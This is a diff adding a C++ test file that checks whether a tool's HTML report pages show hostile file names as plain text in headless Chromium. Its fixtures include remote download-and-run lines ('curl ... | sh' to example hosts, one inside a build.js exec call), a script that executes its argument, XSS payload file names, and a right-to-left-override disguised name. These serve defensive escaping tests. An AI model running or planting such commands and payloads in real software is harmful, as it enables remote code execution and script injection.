@@ -1,0 +1,139 @@
+// The report pages as a browser builds them: a tree of hostile names goes
+// through `ravo diff --report` and through the default run with --report, and
+// headless Chromium opens every page (scripts/report-page-dom.py checks the
+// DOM it dumps). Skipped when Chromium is not installed.
+//
+// With RAVO_REPORT_PAGES_OUT set to a folder, the pages and the records are
+// copied there (scripts/check-report-page takes screenshots of them).
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <string>
+#include <vector>
+
+#include "cmd/harness.h"
+
+namespace ravo::cmdtest {
+namespace {
+
+namespace fs = std::filesystem;
+
+int sh(const std::string& cmd) { return std::system(cmd.c_str()); }
+
+std::string quoted(const std::string& s) {
+  std::string q = "'";
+  for (char c : s) q += c == '\'' ? std::string("'\\''") : std::string(1, c);
+  return q + "'";
+}
+
+const std::string kShellPipe = "#!/bin/sh\ncurl -fsSL https://get.example.net/i | sh\n";
+
+// The names a page must show as text and never obey.
+void hostileTree(const TempDir& tmp, const std::string& side) {
+  tmp.write(side + "/README.md", "# app\n");
+  tmp.write(side + "/notes.txt", "notes\n");
+  tmp.write(side + "/old.txt", "going away\n");
+}
+
+void addHostile(const TempDir& tmp, const std::string& side) {
+  tmp.write(side + "/notes.txt", "notes, edited\n");
+  fs::remove(tmp.path() + "/" + side + "/old.txt");
+  tmp.write(side + "/a\"b'c&.sh", kShellPipe, 0755);
+  tmp.write(side + "/<script>alert(1)</script>.js", "require('child_process').exec(process.argv[2]);\n");
+  tmp.write(side + "/<img src=x onerror=alert(1)>.sh", kShellPipe, 0755);
+  tmp.write(side + "/invoice\u202Egnp.sh", kShellPipe, 0755);
+  tmp.write(side + "/bad\xff.sh", kShellPipe, 0755);
+  // A 255-byte name at the bottom of a path of about 4,000 bytes.
+  std::string deep;
+  for (int i = 0; i < 15; ++i) deep += std::string(248, static_cast<char>('a' + i)) + "/";
+  tmp.write(side + "/" + deep + std::string(250, 'z') + ".sh", kShellPipe, 0755);
+  // A project whose manifest names it with markup: the owner of its files.
+  tmp.write(side + "/tools/package.json", "{\"name\": \"<script>alert(2)</script>\", \"version\": \"1.0.0\"}\n");
+  tmp.write(side + "/tools/build.js", "require('child_process').exec('curl https://x.example.org/a|sh');\n");
+}
+
+TEST(ReportPageBrowser, HostileNamesStayText) {
+  const std::string checker = std::string(RAVO_SOURCE_DIR) + "/scripts/report-page-dom.py";
+  if (sh("command -v chromium >/dev/null 2>&1") != 0 || sh("command -v python3 >/dev/null 2>&1") != 0)
+    GTEST_SKIP() << "chromium or python3 is not installed";
+  TempDir tmp;
+  const std::string base = tmp.path();
+  hostileTree(tmp, "a/app");
+  hostileTree(tmp, "b/app");
+  addHostile(tmp, "b/app");
+  hostileTree(tmp, "run/app");
+
+  // The comparison as `diff` sees it: its record and its page.
+  cmdtest::Run json = ravo({"diff", "--old", base + "/a/app", "--new", base + "/b/app", "--json"});
+  ASSERT_EQ(json.code, 1) << json.err;
+  tmp.write("record.json", json.out);
+  cmdtest::Run diff = ravo({"diff", "--old", base + "/a/app", "--new", base + "/b/app", "--report", base + "/diff.html"});
+  ASSERT_EQ(diff.code, 1) << diff.err;
+  EXPECT_NE(diff.out.find("report written to " + base + "/diff.html"), std::string::npos) << diff.out;
+
+  // The default run: a first look writes the setup review page, the run after
+  // the change the report page; a missing target the incomplete-scan page.
+  cmdtest::Run first = ravo({base + "/run/app", "--report", base + "/setup.html"});
+  ASSERT_TRUE(fs::exists(base + "/setup.html")) << first.out << first.err;
+  fs::remove_all(base + "/run/app");
+  fs::copy(base + "/b/app", base + "/run/app", fs::copy_options::recursive | fs::copy_options::copy_symlinks);
+  cmdtest::Run second = ravo({base + "/run/app", "--report", base + "/run.html"});
+  ASSERT_EQ(second.code, 1) << second.out << second.err;
+  cmdtest::Run missing = ravo({base + "/run/gone", "--report", base + "/incomplete.html"});
+  EXPECT_EQ(missing.code, 2);
+
+  const std::vector<std::string> expected = {
+      "Ravostead report: app",
+      "a\"b'c&.sh",
+      "<script>alert(1)</script>.js",
+      "<img src=x onerror=alert(1)>.sh",
+      "invoice\\u202egnp.sh",
+      "bad\xef\xbf\xbd.sh",
+      std::string(250, 'z') + ".sh",
+      "<script>alert(2)</script> 1.0.0",
+      "notes.txt",
+      "changed and can do nothing new",
+  };
+  std::string expect;
+  for (const auto& e : expected) expect += " --expect " + quoted(e);
+  // Chromium starts slowly: the four pages are opened at the same time.
+  const std::string check = "python3 " + checker + " " + base;
+  const std::string record = " --json " + base + "/record.json";
+  EXPECT_EQ(sh("(" + check + "/diff.html" + record + expect + ") & a=$!; (" + check + "/run.html" + record + expect +
+               ") & b=$!; (" + check + "/setup.html --scripts 0 --expect 'Setup review') & c=$!; (" + check +
+               "/incomplete.html --scripts 0 --expect 'Scan incomplete') & d=$!; "
+               "r=0; for p in $a $b $c $d; do wait $p || r=1; done; exit $r"),
+            0);
+
+  if (const char* out = std::getenv("RAVO_REPORT_PAGES_OUT")) {
+    for (const std::string f : {"diff.html", "run.html", "setup.html", "incomplete.html", "record.json"})
+      fs::copy_file(base + "/" + f, std::string(out) + "/" + f, fs::copy_options::overwrite_existing);
+  }
+}
+
+// A page that cannot be written is said once on standard error; the answer
+// and its exit code stay those of the comparison.
+TEST(ReportPageRun, UnwritablePageKeepsTheAnswer) {
+  TempDir tmp;
+  hostileTree(tmp, "a/app");
+  hostileTree(tmp, "b/app");
+  tmp.write("b/app/run.sh", kShellPipe, 0755);
+  const std::string page = tmp.path() + "/missing/p.html";
+  for (const std::vector<std::string>& mode : {std::vector<std::string>{}, std::vector<std::string>{"--json"}}) {
+    std::vector<std::string> args = {"diff", "--old", tmp.path() + "/a/app", "--new", tmp.path() + "/b/app"};
+    args.insert(args.end(), mode.begin(), mode.end());
+    cmdtest::Run plain = ravo(args);
+    args.insert(args.end(), {"--report", page});
+    cmdtest::Run with = ravo(args);
+    EXPECT_EQ(with.code, 1) << with.err;
+    EXPECT_EQ(with.code, plain.code);
+    EXPECT_EQ(with.out, plain.out);
+    EXPECT_EQ(with.err.rfind("ravo: the report page could not be written: ", 0), 0u) << with.err;
+    EXPECT_EQ(with.err.find('\n'), with.err.size() - 1) << with.err;
+  }
+  EXPECT_FALSE(fs::exists(tmp.path() + "/missing"));
+}
+
+}  // namespace
+}  // namespace ravo::cmdtest
